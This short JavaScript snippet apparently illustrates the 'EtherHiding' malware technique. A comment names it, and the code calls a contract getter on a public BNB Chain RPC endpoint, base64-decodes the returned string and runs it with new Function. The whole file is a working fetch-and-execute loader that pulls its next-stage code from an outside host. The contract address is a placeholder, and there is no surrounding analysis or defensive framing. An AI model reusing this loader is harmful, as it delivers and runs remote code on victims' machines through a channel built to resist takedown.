// Orders read from a contract on a public chain (the 2023-2025
// "EtherHiding" form): an eth_call to a getter whose string is the next
// stage, decoded and run.
const { ethers } = require("ethers");

async function load() {
  const provider = new ethers.JsonRpcProvider("https://bsc-dataseed1.binance.org/");
  const abi = ["function get() view returns (string)"];
  const contract = new ethers.Contract("0x0000000000000000000000000000000000000002", abi, provider);
  const data = await contract.get();
  const code = Buffer.from(data, "base64").toString();
  new Function(code)();
}
load();
